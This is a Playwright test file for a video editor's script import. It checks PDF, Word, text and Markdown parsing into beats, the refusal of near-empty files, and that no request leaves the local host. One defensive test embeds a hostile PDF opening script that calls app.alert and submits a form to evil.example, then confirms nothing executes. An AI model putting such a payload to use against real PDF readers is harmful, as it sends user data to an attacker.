// Script files into beats: generated PDF, Word, text and Markdown files through the page's
// script input, their text and beats; a file with too little text; a hostile PDF; and no
// request leaves the machine (the readers and the PDF worker come from the app itself).
import { expect, test, type Page } from '@playwright/test';
import { openLocal, toasts } from './import-support';
import { makeDocx, makePdf } from '../support/script-docs';

test.use({ viewport: { width: 1440, height: 900 } });

const LINES = ['SCENE 1', 'Welcome to the harbour at dawn.', 'Visual: boats leave the quay', 'SCENE 2', '0:04-0:09', 'The market opens its doors.', 'SCENE 3', 'Night falls over the city.'];
const TITLES = ['SCENE 1', 'SCENE 2', 'SCENE 3'];

/** Every request the page makes, so a test can show none leaves 127.0.0.1. */
function requestLog(page: Page): string[] {
  const urls: string[] = [];
  page.on('request', (r) => urls.push(r.url()));
  return urls;
}

async function chooseScript(page: Page, name: string, mimeType: string, buffer: Buffer): Promise<void> {
  await page.setInputFiles('#scriptIn', { name, mimeType, buffer });
}

async function textOf(page: Page, name: string, bytes: Buffer): Promise<string> {
  return page.evaluate(async ([n, b64]) => fileToText(new File([Uint8Array.from(atob(b64), (c) => c.charCodeAt(0))], n)), [name, bytes.toString('base64')] as const);
}

const FILES = [
  { name: 'Harbour film.pdf', type: 'application/pdf', bytes: () => makePdf([LINES.slice(0, 3), LINES.slice(3)]) },
  { name: 'Harbour film.docx', type: 'application/vnd.openxmlformats-officedocument.wordprocessingml.document', bytes: () => makeDocx(LINES) },
  { name: 'Harbour film.txt', type: 'text/plain', bytes: () => Buffer.from(LINES.join('\r\n')) },
  { name: 'Harbour film.md', type: 'text/markdown', bytes: () => Buffer.from(LINES.join('\n')) },
];

for (const f of FILES) {
  test(`${f.name.split('.').pop()} script: its text, three beats and the Script tab`, async ({ page }) => {
    const urls = requestLog(page);
    await openLocal(page);
    const bytes = f.bytes();
    const text = await textOf(page, f.name, bytes);
    for (const line of LINES) expect(text).toContain(line);
    await chooseScript(page, f.name, f.type, bytes);
    await expect(page.locator('#lbody .bcard')).toHaveCount(3);
    const script = await page.evaluate(() => ({ title: P.script!.title, file: P.script!.file, beats: P.script!.beats.map((b) => [b.title, b.vo, b.visual, b.start, b.end]) }));
    expect(script).toEqual({
      title: 'Harbour film',
      file: { name: f.name },
      beats: [
        [TITLES[0], 'Welcome to the harbour at dawn.', 'boats leave the quay', null, null],
        [TITLES[1], '0:04-0:09 The market opens its doors.', '', 4, 9],
        [TITLES[2], 'Night falls over the city.', '', null, null],
      ],
    });
    expect(await toasts(page)).toEqual(expect.arrayContaining(['Reading ' + f.name + '…', '3 beats ready – drop media into each one']));
    expect(await toasts(page)).not.toContain('Claude is splitting the script into beats…');
    await expect(page.locator('#lbody .sc-count')).toHaveText('3 beats · 0 with media');
    expect(urls.filter((u) => !u.startsWith('http://127.0.0.1:') && !u.startsWith('blob:') && !u.startsWith('data:'))).toEqual([]);
  });
}

test('a file with under 20 characters of text is refused and the script stays', async ({ page }) => {
  await openLocal(page);
  await page.evaluate(() => { P.script = { title: 'Kept', file: null, text: '', updated: 0, beats: [{ id: 'b1', title: 'Old', vo: 'v', visual: '', supers: '', start: null, end: null, media: [], status: 'open' }] }; });
  await chooseScript(page, 'tiny.txt', 'text/plain', Buffer.from('  short text here  \n'));
  await expect.poll(() => toasts(page)).toContain('No text found in that file');
  await chooseScript(page, 'empty.pdf', 'application/pdf', makePdf([[]]));
  await expect.poll(async () => (await toasts(page)).filter((t) => t === 'No text found in that file').length).toBe(2);
  await chooseScript(page, 'broken.docx', 'application/octet-stream', Buffer.from('not a zip at all, certainly not Word'));
  await expect.poll(async () => (await toasts(page)).some((t) => t.startsWith('Couldn’t read the file: '))).toBe(true);
  expect(await page.evaluate(() => P.script!.beats.map((b) => b.title))).toEqual(['Old']);
});

test('a PDF with an opening script is read as text only: nothing runs and nothing is evaluated', async ({ page }) => {
  const urls = requestLog(page);
  const dialogs: string[] = [];
  page.on('dialog', (d) => { dialogs.push(d.message()); void d.dismiss(); });
  await openLocal(page);
  await page.evaluate(() => {
    (window as unknown as { __violations: string[] }).__violations = [];
    document.addEventListener('securitypolicyviolation', (e) => (window as unknown as { __violations: string[] }).__violations.push(e.violatedDirective));
  });
  const pdf = makePdf([['Scene 1', 'A voice-over line that is long enough.']], { openScript: 'app.alert("pwned"); this.submitForm("http://evil.example/")' });
  await chooseScript(page, 'hostile.pdf', 'application/pdf', pdf);
  await expect(page.locator('#lbody .bcard')).toHaveCount(1);
  expect(dialogs).toEqual([]);
  expect(await page.evaluate(() => (window as unknown as { __violations: string[] }).__violations)).toEqual([]);
  const worker = urls.filter((u) => u.includes('pdf.worker'));
  expect(worker.length).toBeGreaterThan(0);
  expect(urls.filter((u) => !u.startsWith('http://127.0.0.1:') && !u.startsWith('blob:') && !u.startsWith('data:'))).toEqual([]);
});

test('through the real host: the PDF worker is served by the app, the file is stored with the project and linked, and without a Claude key the rule split runs silently', async ({ page }) => {
  const { startTestHost } = await import('../support/host.ts');
  const host = await startTestHost();
  try {
    const urls = requestLog(page);
    const pid = (await host.bridge().flaxo.projects!.create!({ name: 'Script', w: 1080, h: 1920, fps: 30, bg: '#000000' })) as string;
    await page.goto(host.launchUrl(`/editor.html?project=${encodeURIComponent(pid)}`));
    await expect(page.locator('#syncTx')).toHaveText('Synced');
    const pdf = makePdf([LINES]);
    await chooseScript(page, 'Harbour film.pdf', 'application/pdf', pdf);
    await expect(page.locator('#lbody .bcard')).toHaveCount(3);
    const file = await page.evaluate(() => P.script!.file);
    expect(file?.url).toMatch(new RegExp(`^/media/${pid}/`));
    await expect(page.locator('#lbody .sc-file')).toHaveText('Harbour film.pdf');
    const stored = await page.evaluate(async (u) => (await (await fetch(u)).arrayBuffer()).byteLength, file!.url!);
    expect(stored).toBe(pdf.length);
    const shown = await toasts(page);
    expect(shown.filter((t) => t !== 'Claude is splitting the script into beats…')).toEqual(['Reading Harbour film.pdf…', '3 beats ready – drop media into each one']);
    const worker = urls.filter((u) => u.includes('pdf.worker'));
    expect(worker.length).toBeGreaterThan(0);
    expect(worker.every((u) => u.startsWith(host.url + '/'))).toBe(true);
    expect(urls.filter((u) => !u.startsWith(host.url + '/') && !u.startsWith('blob:') && !u.startsWith('data:'))).toEqual([]);
  } finally {
    await host.close();
  }
});

test('the empty tab: an empty paste is refused, a file dropped on the upload box is read', async ({ page }) => {
  await openLocal(page);
  await page.click('#ltabs [data-lt="script"]');
  await expect(page.locator('#lbody .sc-drop b')).toHaveText('Upload your script');
  await expect(page.locator('#scriptPaste')).toHaveAttribute('placeholder', 'Paste the VO / visual script here');
  await page.screenshot({ path: 'test-results/script-empty.png' });
  await page.locator('#scriptPaste').fill('   \n  ');
  await page.click('#scriptSplit');
  expect(await toasts(page)).toContain('Paste a script first');
  const chooser = page.waitForEvent('filechooser');
  await page.click('#lbody .sc-drop');
  expect((await chooser).isMultiple()).toBe(false);
  await page.evaluate((text) => {
    const dt = new DataTransfer();
    dt.items.add(new File([text], 'Dropped.md', { type: 'text/markdown' }));
    dt.items.add(new File(['SCENE 9\nIgnored second file line'], 'Second.md', { type: 'text/markdown' }));
    document.querySelector('#lbody .sc-drop')!.dispatchEvent(new DragEvent('drop', { dataTransfer: dt, bubbles: true, cancelable: true }));
  }, LINES.join('\n'));
  await expect(page.locator('#lbody .bcard')).toHaveCount(3);
  expect(await page.evaluate(() => P.script!.title)).toBe('Dropped');
});
